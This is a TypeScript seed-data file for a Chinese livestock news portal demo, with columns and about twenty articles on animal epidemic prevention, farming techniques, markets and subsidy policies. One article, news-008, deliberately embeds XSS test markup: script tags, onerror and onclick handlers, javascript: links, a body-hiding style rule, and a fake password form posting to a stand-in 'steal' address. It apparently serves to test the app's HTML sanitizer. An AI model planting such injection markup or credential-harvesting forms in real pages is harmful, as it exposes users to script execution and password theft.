// The news portal's demo content: its columns and some twenty articles of every layout, on
// farming, epidemic prevention, policies and markets. Media addresses start with MEDIA, which
// the service replaces by the address of the news media folder on the answering origin.

export const MEDIA = '{media}';

export interface PortalColumn {
  column_id: string;
  column_name: string;
  /** 0 for a top-level column, else the parent's `column_id`. */
  pid: string | number;
  sort: number;
}

export const NEWS_COLUMN_ID = 'col-news';

export const PORTAL_COLUMNS: readonly PortalColumn[] = [
  { column_id: NEWS_COLUMN_ID, column_name: '新闻资讯', pid: 0, sort: 1 },
  { column_id: 'col-policy', column_name: '政策法规', pid: 0, sort: 2 },
  { column_id: 'col-tech', column_name: '技术服务', pid: 0, sort: 3 },
  { column_id: 'col-market', column_name: '市场行情', pid: 'col-news', sort: 4 },
];

export interface GalleryPicture {
  pic_url: string;
  pic_desc: string;
}

/** One stored article: the portal's row fields and the article's own. */
export interface SeedArticle {
  news_id: string;
  column_id: string;
  news_title: string;
  news_ctime: string;
  /** 1 text, 2 video, 3 gallery, 4 audio. */
  news_open_type: number;
  /** Home row layout 1 to 5. */
  appshow_type: number;
  news_pic: string;
  news_pic_s?: string;
  news_pic_t?: string;
  is_lineup?: number;
  is_title_top?: number;
  view_count: number;
  news_source: string;
  news_cuser_name: string;
  news_content: string;
  media_url?: string;
  tlist?: GalleryPicture[];
}

const pic = (name: string): string => `${MEDIA}${name}.svg`;
const img = (name: string, alt: string): string => `<img src="${pic(name)}" alt="${alt}">`;

/** The article whose body carries markup that must never reach the screen. */
export const HOSTILE_ARTICLE_ID = 'news-008';

export const SEED_ARTICLES: readonly SeedArticle[] = [
  {
    news_id: 'news-001',
    column_id: NEWS_COLUMN_ID,
    news_title: '我区全面启动春季重大动物疫病集中免疫',
    news_ctime: '2026-03-18 09:30',
    news_open_type: 1,
    appshow_type: 3,
    news_pic: pic('vaccine'),
    is_lineup: 0,
    view_count: 326,
    news_source: '区畜牧业技术服务中心',
    news_cuser_name: '防疫科',
    news_content: `<p>3月15日起，我区全面启动春季重大动物疫病集中免疫工作，免疫病种包括口蹄疫、高致病性禽流感、小反刍兽疫等。</p>${img('vaccine', '免疫现场')}<p>各乡镇防疫员将按照“乡不漏村、村不漏户、户不漏畜、畜不漏针”的要求逐户开展免疫，并及时填写免疫档案。</p><ul><li>集中免疫时间：3月15日至4月30日</li><li>免疫密度：应免畜禽达到100%</li><li>抗体合格率：不低于70%</li></ul><p>请养殖户提前做好畜禽保定准备，配合防疫员完成免疫。</p>`,
  },
  {
    news_id: 'news-002',
    column_id: NEWS_COLUMN_ID,
    news_title: '图说：规模猪场标准化改造成效显著',
    news_ctime: '2026-03-17 16:10',
    news_open_type: 3,
    appshow_type: 1,
    news_pic: pic('pig-farm'),
    news_pic_s: pic('disinfect'),
    news_pic_t: pic('feed'),
    view_count: 198,
    news_source: '区融媒体中心',
    news_cuser_name: '宣传组',
    news_content: '<p>一组图片带您看规模猪场标准化改造。</p>',
    tlist: [
      { pic_url: pic('pig-farm'), pic_desc: '改造后的标准化猪舍，通风和温控全部实现自动化。' },
      { pic_url: pic('disinfect'), pic_desc: '场区入口设置消毒通道，车辆人员进出一律消毒。' },
      { pic_url: pic('feed'), pic_desc: '自动化饲喂线按生长阶段精准配料，节约饲料约8%。' },
    ],
  },
  {
    news_id: 'news-003',
    column_id: NEWS_COLUMN_ID,
    news_title: '视频：生猪健康养殖关键技术要点',
    news_ctime: '2026-03-16 10:00',
    news_open_type: 2,
    appshow_type: 4,
    news_pic: pic('pig-farm'),
    is_title_top: 0,
    view_count: 412,
    news_source: '区畜牧业技术服务中心',
    news_cuser_name: '技术推广站',
    media_url: `${MEDIA}farm-video.webm`,
    news_content:
      '<p>本期视频介绍生猪健康养殖的关键环节：<strong>全进全出</strong>、<strong>分阶段饲喂</strong>和<strong>严格消毒</strong>。</p><p>养殖户可对照视频检查本场的饲养管理流程。</p>',
  },
  {
    news_id: 'news-004',
    column_id: NEWS_COLUMN_ID,
    news_title: '广播：防疫员讲解非洲猪瘟防控“十不要”',
    news_ctime: '2026-03-15 08:20',
    news_open_type: 4,
    appshow_type: 3,
    news_pic: pic('disinfect'),
    is_lineup: 1,
    view_count: 275,
    news_source: '区广播电台',
    news_cuser_name: '王兽医',
    media_url: `${MEDIA}broadcast.wav`,
    news_content:
      '<p>不要从疫区调运生猪，不要用泔水喂猪，不要让外来人员和车辆随意进入猪场……</p><p>点击上方音频收听完整讲解。</p>',
  },
  {
    news_id: 'news-005',
    column_id: NEWS_COLUMN_ID,
    news_title: '本周全区生猪出栏均价小幅上涨',
    news_ctime: '2026-03-14 17:45',
    news_open_type: 1,
    appshow_type: 2,
    news_pic: pic('market'),
    news_pic_s: pic('pig-farm'),
    view_count: 531,
    news_source: '区农业农村局',
    news_cuser_name: '市场信息科',
    news_content: `<p>据监测，本周全区生猪出栏均价每公斤15.6元，环比上涨2.3%。</p><table><thead><tr><th>品种</th><th>本周均价（元/公斤）</th><th>环比</th></tr></thead><tbody><tr><td>外三元生猪</td><td>15.6</td><td>+2.3%</td></tr><tr><td>仔猪</td><td>32.4</td><td>+1.1%</td></tr><tr><td>玉米</td><td>2.45</td><td>-0.4%</td></tr><tr><td>豆粕</td><td>3.62</td><td>+0.8%</td></tr></tbody></table><p>专家建议养殖户理性出栏，不压栏、不恐慌性抛售。</p>`,
  },
  {
    news_id: 'news-006',
    column_id: NEWS_COLUMN_ID,
    news_title: '我区举办基层兽医技术培训班',
    news_ctime: '2026-03-13 11:00',
    news_open_type: 1,
    appshow_type: 5,
    news_pic: pic('training'),
    view_count: 96,
    news_source: '区畜牧业技术服务中心',
    news_cuser_name: '培训科',
    news_content: `<p>3月12日，全区基层兽医技术培训班开班，来自各乡镇的86名防疫员参加培训。</p>${img('training', '培训现场')}<p>培训内容包括动物疫病诊断、免疫操作规范、无害化处理和养殖档案填报。</p>`,
  },
  {
    news_id: 'news-007',
    column_id: NEWS_COLUMN_ID,
    news_title: '肉牛养殖户冬春季补饲要点',
    news_ctime: '2026-03-12 09:15',
    news_open_type: 1,
    appshow_type: 4,
    news_pic: pic('cattle'),
    is_title_top: 1,
    view_count: 143,
    news_source: '区畜牧业技术服务中心',
    news_cuser_name: '技术推广站',
    news_content: `${img('cattle', '肉牛')}<p>冬春季牧草枯黄，肉牛易出现营养不足。建议每天每头补饲精料1.5至2公斤，并保证充足饮水。</p><ol><li>精粗搭配，先粗后精</li><li>少喂勤添，定时定量</li><li>注意补充食盐和微量元素</li></ol>`,
  },
  {
    news_id: HOSTILE_ARTICLE_ID,
    column_id: NEWS_COLUMN_ID,
    news_title: '养殖场消毒工作提醒',
    news_ctime: '2026-03-11 15:30',
    news_open_type: 1,
    appshow_type: 3,
    news_pic: pic('disinfect'),
    is_lineup: 0,
    view_count: 88,
    news_source: '转载',
    news_cuser_name: '网络转载',
    news_content: `<p>请各养殖场做好圈舍、器具和车辆的日常消毒。</p><script>document.body.dataset.hacked = 'script';</script><img src="${pic('disinfect')}" alt="消毒" onerror="document.body.dataset.hacked='onerror'"><img src="javascript:void(0)" onerror="document.body.dataset.hacked='onerror'"><p onclick="document.body.dataset.hacked='onclick'">消毒剂应轮换使用，避免病原产生耐药性。</p><p><a href="javascript:document.body.dataset.hacked='link'">点击领取消毒补贴</a></p><iframe src="https://example.com/ad"></iframe><style>body{display:none}</style><form action="https://example.com/steal"><input name="pwd" placeholder="请输入密码"></form><p style="position:fixed;top:0;left:0">带班人员应做好消毒记录。</p>`,
  },
  {
    news_id: 'news-009',
    column_id: NEWS_COLUMN_ID,
    news_title: '图说：湖羊养殖助农增收',
    news_ctime: '2026-03-10 10:40',
    news_open_type: 3,
    appshow_type: 1,
    news_pic: pic('sheep'),
    news_pic_s: pic('feed'),
    news_pic_t: pic('training'),
    view_count: 167,
    news_source: '区融媒体中心',
    news_cuser_name: '宣传组',
    news_content: '<p>湖羊养殖成为山区群众增收新路子。</p>',
    tlist: [
      { pic_url: pic('sheep'), pic_desc: '合作社集中养殖湖羊1200余只。' },
      { pic_url: pic('feed'), pic_desc: '利用秸秆青贮饲料，降低养殖成本。' },
      { pic_url: pic('training'), pic_desc: '技术员定期上门指导繁育技术。' },
      { pic_url: pic('market'), pic_desc: '去年合作社户均增收2.6万元。' },
    ],
  },
  {
    news_id: 'news-010',
    column_id: NEWS_COLUMN_ID,
    news_title: '蛋鸡养殖春季管理技术',
    news_ctime: '2026-03-09 14:20',
    news_open_type: 1,
    appshow_type: 3,
    news_pic: pic('chicken'),
    is_lineup: 1,
    view_count: 74,
    news_source: '区畜牧业技术服务中心',
    news_cuser_name: '技术推广站',
    news_content:
      '<p>春季气温变化大，蛋鸡舍应注意保温与通风的平衡，光照时间保持每天16小时。</p><p>产蛋高峰期饲料中粗蛋白不低于16.5%，钙含量3.5%左右。</p>',
  },
  {
    news_id: 'news-011',
    column_id: 'col-market',
    news_title: '玉米豆粕价格走势分析',
    news_ctime: '2026-03-08 16:00',
    news_open_type: 1,
    appshow_type: 3,
    news_pic: pic('market'),
    view_count: 203,
    news_source: '区农业农村局',
    news_cuser_name: '市场信息科',
    news_content:
      '<p>受进口到港量增加影响，豆粕价格近期高位回落；玉米价格总体平稳。</p><p>建议养殖户根据存栏情况适量储备饲料原料。</p>',
  },
  {
    news_id: 'news-012',
    column_id: 'col-policy',
    news_title: '2026年生猪养殖保险保费补贴政策解读',
    news_ctime: '2026-03-07 09:00',
    news_open_type: 1,
    appshow_type: 3,
    news_pic: pic('policy'),
    view_count: 389,
    news_source: '区财政局',
    news_cuser_name: '政策法规科',
    news_content: `<p>今年我区继续实施生猪养殖保险保费补贴，能繁母猪每头保额1500元，育肥猪每头保额800元。</p><table><tbody><tr><th>险种</th><th>财政补贴</th><th>农户自缴</th></tr><tr><td>能繁母猪保险</td><td>80%</td><td>20%</td></tr><tr><td>育肥猪保险</td><td>75%</td><td>25%</td></tr></tbody></table><p>参保可在本应用“生猪保险”中在线申请。</p>`,
  },
  {
    news_id: 'news-013',
    column_id: 'col-policy',
    news_title: '畜禽养殖废弃物资源化利用补助申报通知',
    news_ctime: '2026-03-06 10:30',
    news_open_type: 1,
    appshow_type: 5,
    news_pic: pic('policy'),
    view_count: 152,
    news_source: '区农业农村局',
    news_cuser_name: '政策法规科',
    news_content:
      '<p>符合条件的规模养殖场可申报粪污处理设施建设补助，申报截止时间为4月15日。</p><p>申报材料：<br>1. 申报表；<br>2. 养殖场备案证明；<br>3. 设施建设方案。</p>',
  },
  {
    news_id: 'news-014',
    column_id: 'col-tech',
    news_title: '仔猪腹泻的预防与处理',
    news_ctime: '2026-03-05 08:50',
    news_open_type: 1,
    appshow_type: 3,
    news_pic: pic('pig-farm'),
    is_lineup: 1,
    view_count: 241,
    news_source: '区畜牧业技术服务中心',
    news_cuser_name: '技术推广站',
    news_content: `<p>仔猪腹泻多发于出生后一周内和断奶前后，做好产房保温和母猪免疫是关键。</p>${img('pig-farm', '产房')}<ul><li>产房温度保持在25至28℃</li><li>仔猪及时吃足初乳</li><li>发病仔猪及时隔离并补液</li></ul>`,
  },
  {
    news_id: 'news-015',
    column_id: 'col-tech',
    news_title: '视频：病死畜禽无害化处理操作规范',
    news_ctime: '2026-03-04 15:10',
    news_open_type: 2,
    appshow_type: 3,
    news_pic: pic('disinfect'),
    view_count: 118,
    news_source: '区畜牧业技术服务中心',
    news_cuser_name: '防疫科',
    media_url: `${MEDIA}farm-video.webm`,
    news_content: '<p>病死畜禽必须交由无害化处理中心集中处理，严禁随意丢弃、出售或食用。</p>',
  },
  {
    news_id: 'news-016',
    column_id: 'col-policy',
    news_title: '动物检疫申报办理指南',
    news_ctime: '2026-03-03 11:25',
    news_open_type: 1,
    appshow_type: 3,
    news_pic: pic('policy'),
    view_count: 307,
    news_source: '区动物卫生监督所',
    news_cuser_name: '检疫科',
    news_content:
      '<p>出售或运输动物前，货主应提前3天向所在地动物卫生监督机构申报检疫。</p><p>可在本应用“产地检疫”中在线申报，并查看官方兽医受理进度。</p><p>更多说明见<a href="https://www.example.org/quarantine-guide">检疫申报说明</a>。</p>',
  },
  {
    news_id: 'news-017',
    column_id: 'col-market',
    news_title: '广播：本月畜产品市场行情播报',
    news_ctime: '2026-03-02 07:40',
    news_open_type: 4,
    appshow_type: 3,
    news_pic: pic('market'),
    view_count: 65,
    news_source: '区广播电台',
    news_cuser_name: '李主播',
    media_url: `${MEDIA}broadcast.wav`,
    news_content: '<p>本月牛羊肉价格稳中有升，鸡蛋价格季节性回落。</p>',
  },
  {
    news_id: 'news-018',
    column_id: 'col-tech',
    news_title: '图说：秸秆青贮饲料制作流程',
    news_ctime: '2026-03-01 13:00',
    news_open_type: 3,
    appshow_type: 2,
    news_pic: pic('feed'),
    news_pic_s: pic('cattle'),
    view_count: 134,
    news_source: '区畜牧业技术服务中心',
    news_cuser_name: '技术推广站',
    news_content: '<p>五步做好秸秆青贮。</p>',
    tlist: [
      { pic_url: pic('feed'), pic_desc: '第一步：适时收割，含水量65%至70%为宜。' },
      { pic_url: pic('cattle'), pic_desc: '第二步：切碎至2至3厘米，便于压实。' },
      { pic_url: pic('training'), pic_desc: '第三步：分层装窖，逐层压实，密封发酵40天。' },
    ],
  },
  {
    news_id: 'news-019',
    column_id: NEWS_COLUMN_ID,
    news_title: '区畜牧业技术服务中心开通线上问诊服务',
    news_ctime: '2026-02-28 10:10',
    news_open_type: 1,
    appshow_type: 3,
    news_pic: pic('training'),
    view_count: 222,
    news_source: '区畜牧业技术服务中心',
    news_cuser_name: '办公室',
    news_content: '<p>即日起，养殖户可在本应用“发现”栏目向专家提问，专家将在24小时内答复。</p>',
  },
  {
    news_id: 'news-020',
    column_id: 'col-policy',
    news_title: '先打后补免疫政策实施细则',
    news_ctime: '2026-02-27 09:35',
    news_open_type: 1,
    appshow_type: 3,
    news_pic: pic('vaccine'),
    view_count: 176,
    news_source: '区农业农村局',
    news_cuser_name: '政策法规科',
    news_content:
      '<p>符合条件的规模养殖场可自行采购强制免疫疫苗并实施免疫，经评估合格后按实际免疫数量给予补助。</p><p><em>补助标准以当年公布为准。</em></p>',
  },
  {
    news_id: 'news-021',
    column_id: NEWS_COLUMN_ID,
    news_title: '全区养殖档案电子化填报率超过九成',
    news_ctime: '2026-02-26 16:50',
    news_open_type: 1,
    appshow_type: 3,
    news_pic: pic('policy'),
    view_count: 59,
    news_source: '区畜牧业技术服务中心',
    news_cuser_name: '信息科',
    news_content:
      '<p>截至2月底，全区规模养殖场养殖档案电子化填报率达到92.6%，直报数据及时率明显提升。</p>',
  },
];
